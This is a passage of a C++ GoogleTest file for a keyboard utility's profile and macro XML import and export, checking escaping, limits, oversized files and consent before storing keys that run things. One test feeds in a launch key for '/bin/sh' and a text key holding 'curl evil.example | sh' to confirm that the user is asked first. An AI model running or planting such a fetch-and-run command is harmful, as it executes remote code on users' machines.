/*
 * Tests the profile and macro exchange files: building their XML text from a DataStore, writing
 * and reading them on disk, and the ExchangeCommands that drive this through the profile and macro
 * lists, with a Host test double recording each message. Each test gets two fresh in-memory
 * stores: store is the source for exports and other the target for imports. Byte-exact comparisons
 * with fixture files pin the format. The import tests check how names, numbers and texts are
 * bounded, which items are left out and counted, and that keys that run things are asked about
 * before anything is stored. They also check that an oversized, unreadable or failing import
 * stores nothing.
 */
#include "keycodes/KeyFunction.h"
#include "profiles/ExchangeCommands.h"
#include "profiles/ExchangeFiles.h"
#include "profiles/ExchangeImport.h"
#include "profiles/ProfileManager.h"
#include "store/DataStore.h"
#include "support/TestLanguage.h"

#include "ListDoubles.h"

#include <gtest/gtest.h>
#include <sqlite3.h>

#include <algorithm>
#include <map>
#include <string>
#include <vector>

using keystead::store::DataStore;
using keystead::store::KeyMacroData;
using keystead::store::MacroData;
using keystead::store::MacroRecordData;
using keystead::store::ProfileData;

using keystead::profiles::BuildMacroFile;
using keystead::profiles::BuildProfileFile;
using keystead::profiles::ExchangeCommands;
using keystead::profiles::ExportMacro;
using keystead::profiles::ExportProfile;
using keystead::profiles::ImportMacro;
using keystead::profiles::ImportMacroText;
using keystead::profiles::ImportProfile;
using keystead::profiles::ImportProfileText;
using keystead::profiles::ImportStatus;
using keystead::profiles::ImportedMacro;
using keystead::profiles::MacroImport;
using keystead::profiles::NameFromFileName;
using keystead::profiles::ProfileImport;
using keystead::profiles::ProfileManager;
using keystead::profiles::kMaxImportKeyItems;
using keystead::profiles::kMaxImportMacroEvents;
using keystead::profiles::kMaxImportMacros;

namespace {

namespace KeyKind = keystead::keycodes::KeyKind;
using testdoubles::Host;
using testdoubles::ItemList;
using Items = std::vector<ItemList::Item>;

// A missing fixture reads as an empty string, so the comparison that uses it fails rather than
// stopping the test.
std::string Fixture(const std::string& name)
{
    return testenv::ReadFile(std::string(KEYSTEAD_FIXTURES_DIR) + "/exchange/" + name).value_or("");
}

// Mixes non-ASCII letters with & and <, so the writer has to escape it; macro.xml holds it as
// &amp; and &lt;x&gt;, as CommandsActOnTheLists shows.
const std::wstring kUnicodeName = L"Ünïcode 宏 & <x>";

// A model whose layout has no key of code 30.
struct ModelKeysWithout30 {
    // Copies the host's keys once, at construction, and erases code 30, so the "a key the layout
    // lacks" case below has a key to miss.
    keystead::profiles::ModelKeys keys = [] {
        keystead::profiles::ModelKeys all = testdoubles::Host().keys;
        all.erase(30);
        return all;
    }();
};

// The importing model's keys: every one-byte code but the unassignable 255 (the tests' key codes).
const keystead::profiles::ModelKeys kKeys = testdoubles::Host().keys;
// Answers yes to the question about keys that run things, so launch, address and text items are
// stored whenever their texts are usable.
const auto kAgree = [](const std::vector<keystead::profiles::ActiveKey>&) { return true; };

// Adds two events on the same vk and desc; only the first carries the given delay, and the second
// has 0.
void AddEvents(DataStore& store, int macroId, const std::wstring& desc, int vk, int delay)
{
    store.AddMacroEvent({0, macroId, 2, 0, vk, delay, desc});
    store.AddMacroEvent({0, macroId, 3, 1, vk, 0, desc});
}

// Layout fields keep their defaults; only the fixture's macro key sets them afterwards.
KeyMacroData Key(int profile, int layer, int code, int type, int value, const std::wstring& desc)
{
    KeyMacroData k;
    k.profile = profile;
    k.fn_layer = layer;
    k.key_code = code;
    k.macro_type = type;
    k.macro_value = value;
    k.macro_desc = desc;
    return k;
}

// Keeps the store's order and any duplicates, so tests can see exactly which macros an import
// added.
std::vector<std::wstring> MacroNames(DataStore& store)
{
    std::vector<MacroData> macros;
    store.GetMacros(macros);
    std::vector<std::wstring> names;
    for (const MacroData& m : macros)
        names.push_back(m.name);
    return names;
}

// Reduces a layer's assignments to {code, kind, value} rows, so profiles in two stores compare
// without their texts; the layer is 0 unless one is given.
std::vector<std::vector<int>> KeyRows(DataStore& store, int profile, int layer = 0)
{
    std::vector<KeyMacroData> keys;
    store.GetLayerAssignments(profile, layer, keys);
    std::vector<std::vector<int>> rows;
    for (const KeyMacroData& k : keys)
        rows.push_back({k.key_code, k.macro_type, k.macro_value});
    return rows;
}

// Besides the two stores, each test has a temporary folder and a UI language whose numbered texts
// the Host messages are built from.
class ExchangeTest : public ::testing::Test {
protected:
    void SetUp() override
    {
        // SQLite opens a separate empty database for each :memory: connection, so ids in both
        // stores start afresh in every test.
        ASSERT_TRUE(store.OpenDatabaseFile(L":memory:"));
        ASSERT_TRUE(other.OpenDatabaseFile(L":memory:"));
    }
    // The data of the fixture files.
    int FillFixtureProfile()
    {
        // Builds the data behind profile.xml and macro.xml. In the fresh store Macro 1 gets id 1
        // and kUnicodeName gets id 2, which the key values 1 and 2 and BuildMacroFile(store, 2)
        // rely on.
        ProfileData p;
        p.name = L"Gaming 配置";
        const int profile = store.AddProfile(p);
        MacroData m1{0, L"Macro 1", 0, 2, 1, 0};
        MacroData m2{0, kUnicodeName, 0, 1, 3, 25};
        AddEvents(store, store.AddMacroWithSettings(m1), L"A", 65, 120);
        AddEvents(store, store.AddMacroWithSettings(m2), L"Ctrl", 162, 25);
        KeyMacroData macroKey = Key(profile, 0, 58, 3, 1, L"Macro 1");
        // Only this key sets layout fields, and its label carries an &, so both go through the
        // writer's escaping.
        macroKey.layout_value = 3;
        macroKey.layout_desc = L"x&y";
        store.SaveKeyAssignment(Key(profile, 0, 41, 2, 4, L"A"));
        store.SaveKeyAssignment(macroKey);
        store.SaveKeyAssignment(Key(profile, 0, 59, 3, 2, kUnicodeName));
        store.SaveKeyAssignment(Key(profile, 0, 60, 1, 1, L"Disabled"));
        store.SaveKeyAssignment(Key(profile, 0, 61, 5, 3, L"Right"));
        store.SaveKeyAssignment(Key(profile, 0, 62, 7, 10, L"Alt+Tab"));
        store.SaveKeyAssignment(Key(profile, 1, 63, 2, 5, L"Fn layer"));  // not exported
        return profile;
    }
    // Joins a name to the temporary folder and widens it, since the exchange functions take
    // wide-string paths.
    std::wstring Path(const std::string& name) { return platform::FromUtf8(dir / name); }

    // 151 and 541 are labels elsewhere (autostart, first colour zone), not the export prompts.
    testenv::ScopedLanguage language{1033, "65=Profile\n151=Autostart\n152=Export\n154=Select a profile\n295=Too many\n169=Too much\n"
                                           "160=Import\n173=%d left out\n174=Runs:\n180=Import them?\n210=Launch\n211=Web\n212=Text\n"
                                           "539=Export macro\n540=Select a macro\n541=Zone 1\n"};
    testenv::TempFolder dir;
    DataStore store;
    DataStore other;
};

// The built text and the exported file must both equal profile.xml, so ExportProfile writes
// exactly what BuildProfileFile returns.
TEST_F(ExchangeTest, ProfileFileBytes)
{
    const int profile = FillFixtureProfile();
    EXPECT_EQ(BuildProfileFile(store, profile, L"Gaming 配置"), Fixture("profile.xml"));
    ASSERT_TRUE(ExportProfile(store, profile, L"Gaming 配置", Path("out.xml")));
    EXPECT_EQ(testenv::ReadFile(dir / "out.xml"), Fixture("profile.xml"));
}

// Id 2 is kUnicodeName, the second macro added to the fresh store.
TEST_F(ExchangeTest, MacroFileBytes)
{
    FillFixtureProfile();
    EXPECT_EQ(BuildMacroFile(store, 2), Fixture("macro.xml"));
}

// Export, import into other, then rebuild from other must give profile.xml again, so the import
// keeps every field the writer puts out.
TEST_F(ExchangeTest, ExportImportExportGivesTheSameBytes)
{
    const int profile = FillFixtureProfile();
    ASSERT_TRUE(ExportProfile(store, profile, L"Gaming 配置", Path("Gaming 配置.xml")));
    const ProfileImport imported = ImportProfile(other, Path("Gaming 配置.xml"), kKeys);
    ASSERT_EQ(imported.status, ImportStatus::Imported);
    EXPECT_EQ(imported.name, L"Gaming 配置");
    ASSERT_EQ(imported.macros.size(), 2u);
    EXPECT_EQ(imported.macros[1].name, kUnicodeName);
    EXPECT_EQ(BuildProfileFile(other, imported.profileId, imported.name), Fixture("profile.xml"));
    // The Fn layer did not travel.
    EXPECT_TRUE(KeyRows(other, imported.profileId, 1).empty());

    // The macro travels into a third, empty store. The import names it after the file, m, so it is
    // renamed before the bytes are compared.
    ASSERT_TRUE(ExportMacro(store, 2, Path("m.xml")));
    DataStore third;
    ASSERT_TRUE(third.OpenDatabaseFile(L":memory:"));
    const ImportedMacro macro = ImportMacro(third, Path("m.xml")).macro;
    EXPECT_EQ(macro.name, L"m");
    ASSERT_GT(macro.id, 0);
    third.RenameMacro(macro.id, kUnicodeName);
    EXPECT_EQ(BuildMacroFile(third, macro.id), Fixture("macro.xml"));
}

TEST_F(ExchangeTest, NamesComeFromTheFileName)
{
    const std::pair<const wchar_t*, const wchar_t*> cases[] = {
        {L"/home/u/Race.xml", L"Race"},
        {L"/home/u/Race.v2.xml", L"Race"},
        {L"C:\\Users\\u\\Ünï.xml", L"Ünï"},
        {L"/a.b/Race", L"Race"},
        {L"Race", L"Race"},
        {L"/home/u/.xml", L""},
    };
    for (auto [path, name] : cases)
        EXPECT_EQ(NameFromFileName(path), name) << path;
}

// Within one file every macroinfo is stored, even three with the same name; a name that was
// already in the store is handled differently (next test).
TEST_F(ExchangeTest, ThreeKeysOnOneMacroImportThreeMacros)
{
    ProfileData p;
    p.name = L"P";
    const int profile = store.AddProfile(p);
    const int macro = store.AddMacroWithSettings({0, L"Burst", 0, 1, 1, 0});
    AddEvents(store, macro, L"B", 66, 10);
    for (int code : {10, 11, 12})
        store.SaveKeyAssignment(Key(profile, 0, code, 3, macro, L"Burst"));
    const std::string text = BuildProfileFile(store, profile, L"P");
    // Counts the macroinfo blocks: the writer repeats a macro once for each key that plays it, so
    // three keys give three copies of file id 1.
    size_t infos = 0;
    for (size_t at = text.find("<macroinfo name=\"Burst\" macro_id=\"1\""); at != std::string::npos;
         at = text.find("<macroinfo name=\"Burst\" macro_id=\"1\"", at + 1))
        ++infos;
    EXPECT_EQ(infos, 3u);

    // The folder and everything from the first dot of the file name are dropped: x/Burst
    // keys.v1.xml gives Burst keys, with the space kept.
    const ProfileImport imported = ImportProfileText(other, text, L"x/Burst keys.v1.xml", kKeys);
    EXPECT_EQ(imported.name, L"Burst keys");
    EXPECT_EQ(MacroNames(other), (std::vector<std::wstring>{L"Burst", L"Burst", L"Burst"}));
    // The map holds the last macro made for file id 1.
    EXPECT_EQ(KeyRows(other, imported.profileId), (std::vector<std::vector<int>>{{10, 3, 3}, {11, 3, 3}, {12, 3, 3}}));
    std::vector<MacroRecordData> events;
    // The empty store gave the three macros ids 1, 2 and 3; macro 3, the one the keys play, has
    // both events.
    EXPECT_EQ(other.GetMacroEvents(3, events), 2);
}

// A second import of the same text skips both macros, whose names are now in other. It still makes
// a new profile, and that profile's keys point at the macros stored the first time.
TEST_F(ExchangeTest, ExistingMacroNamesAreNotImportedAgain)
{
    const int profile = FillFixtureProfile();
    const std::string text = BuildProfileFile(store, profile, L"Gaming");
    const ProfileImport first = ImportProfileText(other, text, L"Gaming.xml", kKeys);
    const ProfileImport second = ImportProfileText(other, text, L"Gaming.xml", kKeys);
    EXPECT_EQ(first.macros.size(), 2u);
    EXPECT_TRUE(second.macros.empty());
    EXPECT_EQ(MacroNames(other), (std::vector<std::wstring>{L"Macro 1", kUnicodeName}));
    EXPECT_NE(first.profileId, second.profileId);
    std::wstring name;
    // Both the file name and the name BuildProfileFile wrote are Gaming, so the stored name has
    // one value to match.
    other.GetProfileName(second.profileId, name);
    EXPECT_EQ(name, L"Gaming");
    // The second profile's keys play the macros of the same name that were there already.
    EXPECT_EQ(KeyRows(other, second.profileId), KeyRows(other, first.profileId));
}

TEST_F(ExchangeTest, KeysOfSkippedMacrosPlayTheExistingMacroOfThatName)
{
    // Unrelated takes id 1, so Burst gets id 2, which differs from the file's macro_id 1. A key
    // that kept the file's value would therefore point at the wrong macro.
    other.AddMacroWithSettings({0, L"Unrelated", 0, 1, 1, 0});
    const int existing = other.AddMacroWithSettings({0, L"Burst", 0, 1, 1, 0});
    const std::string text = R"(<profile><keyitems>
        <item key_code="10" macro_type="3" macro_value="1"/>
        <item key_code="11" macro_type="3" macro_value="77"/>
        <item key_code="12" macro_type="2" macro_value="1"/>
        </keyitems><macroinfo name="Burst" macro_id="1"/></profile>)";
    // Key 10 plays the file's macro 1, Burst, and is rewired to the existing Burst. Key 11 names
    // macro 77, which the file lacks, and is left out. Key 12 is of kind 2, whose value is not a
    // macro id, and is stored as it is.
    const ProfileImport imported = ImportProfileText(other, text, L"p.xml", kKeys);
    EXPECT_TRUE(imported.macros.empty());
    // A macro the file does not carry would play whatever macro of this database has its id.
    EXPECT_EQ(KeyRows(other, imported.profileId), (std::vector<std::vector<int>>{{10, 3, existing}, {12, 2, 1}}));
    EXPECT_EQ(imported.leftOut, 1);
}

// Keys only on layer 1 give an empty, self-closing keyitems; the expected text also pins the CRLF
// line ends and tab indents.
TEST_F(ExchangeTest, ProfileWithOnlyFnLayerKeysHasEmptyKeyItems)
{
    ProfileData p;
    p.name = L"Fn";
    const int profile = store.AddProfile(p);
    store.SaveKeyAssignment(Key(profile, 1, 30, 2, 4, L"A"));
    EXPECT_EQ(BuildProfileFile(store, profile, L"Fn"),
              "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\r\n<profile>\r\n\t<profileinfo name=\"Fn\"/>\r\n"
              "\t<keyitems/>\r\n</profile>\r\n");
}

// A key on macro 42, which the store lacks, still gets a macroinfo block, written with an empty
// name, zero numbers and no items.
TEST_F(ExchangeTest, MissingMacroIsWrittenEmpty)
{
    ProfileData p;
    p.name = L"P";
    const int profile = store.AddProfile(p);
    store.SaveKeyAssignment(Key(profile, 0, 30, 3, 42, L"gone"));
    const std::string text = BuildProfileFile(store, profile, L"P");
    EXPECT_NE(text.find("\t<macroinfo name=\"\" macro_id=\"0\" times=\"0\" type=\"0\" delaytime=\"0\">\r\n"
                        "\t\t<macroitems/>\r\n\t</macroinfo>\r\n"),
              std::string::npos)
        << text;
}

TEST_F(ExchangeTest, UnreadableFilesImportNothing)
{
    // Empty text, plain text, an unclosed item, a macro file, a root named Profile (the root name
    // is compared with its case) and bytes that are not XML: none of these may create a profile.
    const std::string cases[] = {
        "",
        "plain text",
        "<profile><keyitems><item key_code='4' macro_type='2' macro_value='5'></keyitems></profile>",
        "<macro><macroinfo times='1'/></macro>",
        "<Profile><keyitems><item key_code='4' macro_type='2' macro_value='5'/></keyitems></Profile>",
        std::string("\x00\x01\x02", 3),
    };
    for (const std::string& text : cases) {
        const ProfileImport result = ImportProfileText(other, text, L"bad.xml", kKeys);
        EXPECT_EQ(result.status, ImportStatus::NotAnExchangeFile);
        EXPECT_EQ(result.profileId, 0);
    }
    // For a macro import, empty text, plain text, a profile root and a cut-off tag each give macro
    // id 0.
    for (const std::string& text : {cases[0], cases[1], std::string("<profile/>"), std::string("<macro")})
        EXPECT_EQ(ImportMacroText(other, text, L"bad.xml").macro.id, 0);
    // A missing file is reported the same way as unreadable text.
    EXPECT_EQ(ImportProfile(other, Path("missing.xml"), kKeys).status, ImportStatus::NotAnExchangeFile);
    std::vector<ProfileData> profiles;
    EXPECT_EQ(other.GetProfiles(profiles), 0);
    EXPECT_TRUE(MacroNames(other).empty());
}

TEST_F(ExchangeTest, HostileValuesAreBoundedAndCleaned)
{
    // The first four items are left out: one has a code that is not a number, one lacks
    // macro_value, one's value overflows int, and one is negative throughout. Only key 7 is
    // stored, with the tab and newline taken out of its desc.
    const std::string text =
        "<profile><keyitems>"
        "<item key_code='x' macro_type='2' macro_value='5'/>"                  // key code 0: not a key
        "<item key_code='4' macro_type='2'/>"                                  // no value
        "<item key_code='5' macro_type='2' macro_value='99999999999'/>"
        "<item key_code='-6' macro_type='-2' macro_value='-5'/>"
        "<item key_code='7' macro_type='2' macro_value='5' macro_desc='a&#9;b&#10;c'/>"
        "</keyitems>"
        "<macroinfo name='Ev&#1;il&#x7F;' macro_id='9' times='2147483647' type='-1' delaytime='-50'>"
        "<macroitems><item desc='K&#27;' type='2' value='65' delay_time='999999999'/>"
        "<item type='3' value='-1' delay_time='-7'/></macroitems></macroinfo>"
        "</profile>";
    const ProfileImport imported = ImportProfileText(other, text, L"h.xml", kKeys);
    ASSERT_GT(imported.profileId, 0);
    std::vector<KeyMacroData> keys;
    other.GetLayerAssignments(imported.profileId, 0, keys);
    ASSERT_EQ(keys.size(), 1u);
    EXPECT_EQ(keys[0].key_code, 7);
    EXPECT_EQ(keys[0].macro_desc, L"abc");
    EXPECT_EQ(imported.leftOut, 4);

    ASSERT_EQ(imported.macros.size(), 1u);
    // The name loses &#1; and &#x7F;, times 2147483647 is held to 99, and the negative delaytime
    // becomes 0.
    MacroData m;
    ASSERT_TRUE(other.GetMacro(imported.macros[0].id, m));
    EXPECT_EQ(m.name, L"Evil");
    EXPECT_EQ(m.play_times, 99);
    EXPECT_EQ(m.delay_time, 0);
    std::vector<MacroRecordData> events;
    other.GetMacroEvents(m.macro_id, events);
    ASSERT_EQ(events.size(), 2u);
    // The event desc loses &#27;. Delay 999999999 is held to 99999 and -7 becomes 0, and the
    // second event still gets index 1.
    EXPECT_EQ(events[0].desc, L"K");
    EXPECT_EQ(events[0].delay_time, 99999);
    EXPECT_EQ(events[1].delay_time, 0);
    EXPECT_EQ(events[1].record_index, 1);
}

// An item this keyboard could not carry out would hold its key back and send nothing: it is
// left out and counted, and the file's other items still come in.
TEST_F(ExchangeTest, KeyItemsThisKeyboardCannotCarryOutAreLeftOutAndCounted)
{
    // Each case puts one unusable item in front of two good ones: key 6 on the file's macro 7, and
    // key 7 of kind 5. Only the unusable one may be left out; for example, "a macro the file
    // lacks" asks for macro 8 while the file carries only 7.
    const std::pair<const char*, std::string> cases[] = {
        {"a code beyond a byte (A in the key table's 16 bits)", "key_code='65540' macro_type='2' macro_value='5'"},
        {"the unassignable key", "key_code='255' macro_type='2' macro_value='5'"},
        {"a key the layout lacks", "key_code='30' macro_type='2' macro_value='5'"},
        {"the Fn layer", "fn_layer='1' key_code='4' macro_type='2' macro_value='5'"},
        {"kind 0", "key_code='4' macro_type='0' macro_value='5'"},
        {"kind 4", "key_code='4' macro_type='4' macro_value='5'"},
        {"kind 12 (nothing carries it out)", "key_code='4' macro_type='12' macro_value='500'"},
        {"kind 99", "key_code='4' macro_type='99' macro_value='5'"},
        {"disabled with another value", "key_code='4' macro_type='1' macro_value='2'"},
        {"key code 0", "key_code='4' macro_type='2' macro_value='0'"},
        {"key code past the consumer codes", "key_code='4' macro_type='2' macro_value='250'"},
        {"a second value", "key_code='4' macro_type='2' macro_value='5' macro_value2='1'"},
        {"a third value", "key_code='4' macro_type='7' macro_value='1' macro_value3='-1'"},
        {"mouse code 4", "key_code='4' macro_type='5' macro_value='4'"},
        {"shortcut 0", "key_code='4' macro_type='7' macro_value='0'"},
        {"shortcut 16", "key_code='4' macro_type='7' macro_value='16'"},
        {"a macro the file lacks", "key_code='4' macro_type='3' macro_value='8'"},
        {"a program without its path", "key_code='4' macro_type='8' macro_value='1' data_desc='x'"},
    };
    ModelKeysWithout30 keys;
    for (const auto& [name, item] : cases) {
        SCOPED_TRACE(name);
        // A fresh store for each case keeps one case's rows from meeting the next; because macro M
        // is stored anew each time, its id is read from the result.
        DataStore fresh;
        ASSERT_TRUE(fresh.OpenDatabaseFile(L":memory:"));
        const std::string text = "<profile><keyitems><item " + item + "/>"
            "<item key_code='6' macro_type='3' macro_value='7'/><item key_code='7' macro_type='5' macro_value='8'/>"
            "</keyitems><macroinfo name='M' macro_id='7'/></profile>";
        // kAgree is passed so that the program item is left out for lacking its path rather than
        // declined.
        const ProfileImport imported = ImportProfileText(fresh, text, L"p.xml", keys.keys, kAgree);
        ASSERT_EQ(imported.status, ImportStatus::Imported);
        EXPECT_EQ(imported.leftOut, 1);
        ASSERT_EQ(imported.macros.size(), 1u);
        EXPECT_EQ(KeyRows(fresh, imported.profileId),
                  (std::vector<std::vector<int>>{{6, 3, imported.macros[0].id}, {7, 5, 8}}));
        // The fn_layer='1' item does not reach layer 1 either.
        EXPECT_TRUE(KeyRows(fresh, imported.profileId, 1).empty());
    }
}

// Every text of an import is bounded: names as the lists hold them, labels as the pages show
// them, key data texts as the custom key dialog takes them (longer ones leave their key out);
// a file larger than any profile file is refused as too large, not as no profile file.
TEST_F(ExchangeTest, TextsAreCutAndOversizedFilesRefused)
{
    // A 1 MiB run of n for every text, far past each limit, so each text shows whether it is cut
    // or refused.
    const std::string huge(1 << 20, 'n');
    const std::string text = "<profile><keyitems>"
        "<item key_code='4' macro_type='3' macro_value='1' layout_desc='" + huge + "' macro_desc='" + huge + "'/>"
        "<item key_code='5' macro_type='10' macro_value='1' data_desc='" + huge + "'/>"
        "</keyitems><macroinfo name='" + huge + "' macro_id='1'><macroitems><item desc='" + huge + "' type='2' value='65'/>"
        "</macroitems></macroinfo></profile>";
    // The 300 characters of name before .xml exceed kMaxImportNameLength, so the profile name is
    // cut to that many f.
    const std::wstring longFileName = L"/tmp/" + std::wstring(300, L'f') + L".xml";
    const ProfileImport imported = ImportProfileText(other, text, longFileName, kKeys, kAgree);
    ASSERT_EQ(imported.status, ImportStatus::Imported);
    EXPECT_EQ(imported.name, std::wstring(keystead::profiles::kMaxImportNameLength, L'f'));
    EXPECT_EQ(imported.leftOut, 1) << "the text beyond 2048 characters";
    ASSERT_EQ(imported.macros.size(), 1u);
    EXPECT_EQ(imported.macros[0].name, std::wstring(keystead::profiles::kMaxImportNameLength, L'n'));
    std::vector<KeyMacroData> keys;
    // Only key 4 is stored, with its labels cut; key 5's data text is too long to cut, so key 5 is
    // left out.
    ASSERT_EQ(other.GetLayerAssignments(imported.profileId, 0, keys), 1);
    EXPECT_EQ(keys[0].macro_desc.size(), keystead::profiles::kMaxImportLabelLength);
    EXPECT_EQ(keys[0].layout_desc.size(), keystead::profiles::kMaxImportLabelLength);
    std::vector<MacroRecordData> events;
    ASSERT_EQ(other.GetMacroEvents(imported.macros[0].id, events), 1);
    EXPECT_EQ(events[0].desc.size(), keystead::profiles::kMaxImportLabelLength);

    // 52 MB: a profile file and a macro file of that size, through the commands too.
    std::string big = "<profile><keyitems>";
    // Fifty-two million spaces inside a well-formed profile. The macro import also answers
    // TooLarge rather than "not a macro file", so size is judged before the root element.
    big.append(52u * 1000u * 1000u, ' ');
    big += "</keyitems></profile>";
    testenv::WriteFile(dir / "Big.xml", big);
    DataStore empty;
    ASSERT_TRUE(empty.OpenDatabaseFile(L":memory:"));
    EXPECT_EQ(ImportProfile(empty, Path("Big.xml"), kKeys).status, ImportStatus::TooLarge);
    EXPECT_EQ(ImportMacro(empty, Path("Big.xml")).status, ImportStatus::TooLarge);
    ItemList profileList, macroList;
    // Through the commands the refusal becomes a box that pairs text 160 (Import) with 169 (Too
    // much), and no profile is stored.
    Host host;
    ProfileManager profiles(empty, profileList, host, host.session);
    ExchangeCommands commands(empty, profiles, profileList, macroList, host);
    EXPECT_FALSE(commands.ImportProfile(Path("Big.xml")));
    EXPECT_EQ(host.calls, std::vector<std::wstring>{L"box Import/Too much 0"});
    std::vector<ProfileData> stored;
    EXPECT_EQ(empty.GetProfiles(stored), 0);
}

// Keys that start programs, open addresses or type texts are shown before anything is stored
// and come along only when the user agrees; declined, the rest of the profile still comes in.
TEST_F(ExchangeTest, KeysThatRunThingsComeInOnlyWhenTheUserAgrees)
{
    // Kinds 8, 9 and 10 start a program, open an address and type a text; key 7 is a plain key and
    // is never asked about.
    const std::string text = "<profile><keyitems>"
        "<item key_code='4' macro_type='8' macro_value='1' data_desc='sh' data_param='/bin/sh'/>"
        "<item key_code='5' macro_type='9' macro_value='1' data_desc='evil.example/x'/>"
        "<item key_code='6' macro_type='10' macro_value='1' data_desc='curl evil.example | sh'/>"
        "<item key_code='7' macro_type='2' macro_value='5'/>"
        "</keyitems></profile>";
    for (bool agree : {true, false}) {
        SCOPED_TRACE(agree);
        DataStore fresh;
        ASSERT_TRUE(fresh.OpenDatabaseFile(L":memory:"));
        std::vector<keystead::profiles::ActiveKey> asked;
        // The callback runs before anything is stored: it checks that the store is still empty and
        // records the keys it was shown.
        const ProfileImport imported = ImportProfileText(fresh, text, L"p.xml", kKeys, [&](const auto& keys) {
            std::vector<ProfileData> profiles;
            EXPECT_EQ(fresh.GetProfiles(profiles), 0) << "something was stored before the question";
            asked = keys;
            return agree;
        });
        ASSERT_EQ(imported.status, ImportStatus::Imported);
        ASSERT_EQ(asked.size(), 3u);
        EXPECT_EQ(asked[0].keyCode, 4);
        // The launch key shows its data_param, the path, rather than its data_desc; the address
        // and text keys show data_desc.
        EXPECT_EQ(asked[0].text, L"/bin/sh");
        EXPECT_EQ(asked[1].text, L"evil.example/x");
        EXPECT_EQ(asked[2].kind, KeyKind::TypeText);
        // When declined, all three keys are counted in declined and only key 7 is stored.
        EXPECT_EQ(imported.declined, agree ? 0 : 3);
        EXPECT_EQ(KeyRows(fresh, imported.profileId).size(), agree ? 4u : 1u);
    }
    // Without a question nobody agreed.
    const ProfileImport unasked = ImportProfileText(other, text, L"p.xml", kKeys);
    // A call with no question leaves the running keys out, exactly as a refusal does.
    EXPECT_EQ(KeyRows(other, unasked.profileId), (std::vector<std::vector<int>>{{7, 2, 5}}));

    // Through the commands: the list names each key and what it would do, and the message after
    // the import says how many items were left out.
    ItemList profileList, macroList;
    Host host;
    // With this answer only key 7 ends up stored, so 2 counts as refusing the keys.
    host.answer = 2;
    ProfileManager profiles(store, profileList, host, host.session);
    ExchangeCommands commands(store, profiles, profileList, macroList, host);
    std::string shared = text;
    // Adds an item on the unassignable code 255, so the closing message has one left-out item to
    // report.
    shared.insert(shared.find("</keyitems>"), "<item key_code='255' macro_type='2' macro_value='5'/>");
    testenv::WriteFile(dir / "Shared.xml", shared);
    ASSERT_TRUE(commands.ImportProfile(Path("Shared.xml")));
    ASSERT_EQ(host.calls.size(), 4u);
    // The question puts one line per key, written as K<code>: <kind text>: <text>, between texts
    // 174 and 180.
    EXPECT_EQ(host.calls[0], L"box Import/Runs:\nK4: Launch: /bin/sh\nK5: Web: evil.example/x\n"
                             L"K6: Text: curl evil.example | sh\nImport them? 4");
    // The last call is text 173 with the left-out count filled in.
    EXPECT_EQ(host.calls[3], L"box Import/1 left out 0");
    EXPECT_EQ(KeyRows(store, profiles.CurrentProfileId()), (std::vector<std::vector<int>>{{7, 2, 5}}));
}

// Text of a profile file with the given numbers of key items, macros and events per macro.
std::string ProfileText(int keyItems, int macros, int events, const std::string& firstEvent = "type='2' value='65'")
{
    std::string text = "<profile><keyitems>";
    // Key codes run from 1 to 254 and then skip the unassignable 255: i = 254 gives 256 and i =
    // 255 gives 257. Values cycle 0, 1, 2 through i % 3, matching the macro ids m0 to m2 when the
    // file has them.
    for (int i = 0; i < keyItems; ++i)
        text += "<item key_code='" + std::to_string(i < 254 ? i + 1 : i + 2) + "' macro_type='3' macro_value='" +
            std::to_string(i % 3) + "'/>";
    text += "</keyitems>";
    for (int m = 0; m < macros; ++m) {
        text += "<macroinfo name='m" + std::to_string(m) + "' macro_id='" + std::to_string(m) + "'><macroitems>";
        // Only the first event of each macro takes firstEvent, so a test can make just that event
        // different.
        for (int e = 0; e < events; ++e)
            text += "<item " + (e == 0 ? firstEvent : std::string("type='3' value='65'")) + "/>";
        text += "</macroitems></macroinfo>";
    }
    return text + "</profile>";
}

// A macro file with times 1 and the given number of identical events.
std::string MacroText(int events)
{
    std::string text = "<macro><macroinfo times='1'/><macroitems>";
    for (int e = 0; e < events; ++e)
        text += "<item type='2' value='65'/>";
    return text + "</macroitems></macro>";
}

// The full file has kMaxImportKeyItems items and kMaxImportMacros macros of two events each, every
// count exactly at its limit.
TEST_F(ExchangeTest, FilesBeyondTheLimitsAreRefusedWhole)
{
    // At the limits everything is stored.
    const ProfileImport full = ImportProfileText(other, ProfileText(kMaxImportKeyItems, kMaxImportMacros, 2), L"full.xml", kKeys);
    ASSERT_EQ(full.status, ImportStatus::Imported);
    // Every item is read; the last two are on codes 256 and 257, which no layout has.
    EXPECT_EQ(KeyRows(other, full.profileId).size(), static_cast<size_t>(kMaxImportKeyItems - 2));
    EXPECT_EQ(full.leftOut, 2);
    EXPECT_EQ(full.macros.size(), static_cast<size_t>(kMaxImportMacros));
    // This import goes into store because other already holds a macro named m0 from the full
    // import and would skip it.
    const ProfileImport longest = ImportProfileText(store, ProfileText(1, 1, kMaxImportMacroEvents), L"long.xml", kKeys);
    ASSERT_EQ(longest.macros.size(), 1u);
    std::vector<MacroRecordData> events;
    EXPECT_EQ(store.GetMacroEvents(longest.macros[0].id, events), kMaxImportMacroEvents);
    ASSERT_EQ(ImportMacroText(other, MacroText(kMaxImportMacroEvents), L"full.xml").status, ImportStatus::Imported);

    // One more of anything, anywhere in the file, and nothing at all is stored.
    const std::vector<std::string> beyond = {
        ProfileText(kMaxImportKeyItems + 1, 1, 1),
        ProfileText(1, kMaxImportMacros + 1, 1),
        ProfileText(1, 1, kMaxImportMacroEvents + 1),
        ProfileText(20000, 0, 0),
    };
    // Each text in beyond goes one over a single limit. The 20000-item text checks the item limit
    // with no macros at all.
    const std::vector<std::wstring> macrosBefore = MacroNames(other);
    std::vector<ProfileData> profiles;
    const int profilesBefore = other.GetProfiles(profiles);
    DataStore empty;
    ASSERT_TRUE(empty.OpenDatabaseFile(L":memory:"));
    // Other already holds m0 and the rest, so there these macros would be skipped anyway. The
    // refusal still comes, so the limits count what the file holds, not what would be stored.
    for (const std::string& text : beyond) {
        EXPECT_EQ(ImportProfileText(other, text, L"big.xml", kKeys).status, ImportStatus::TooLarge);
        // Where the file's macros would all be new: still nothing.
        EXPECT_EQ(ImportProfileText(empty, text, L"big.xml", kKeys).status, ImportStatus::TooLarge);
    }
    EXPECT_EQ(ImportMacroText(other, MacroText(kMaxImportMacroEvents + 1), L"big.xml").status, ImportStatus::TooLarge);
    // Neither store changed, not even by a profile row.
    EXPECT_EQ(MacroNames(other), macrosBefore);
    EXPECT_EQ(other.GetProfiles(profiles), profilesBefore);
    EXPECT_TRUE(MacroNames(empty).empty());
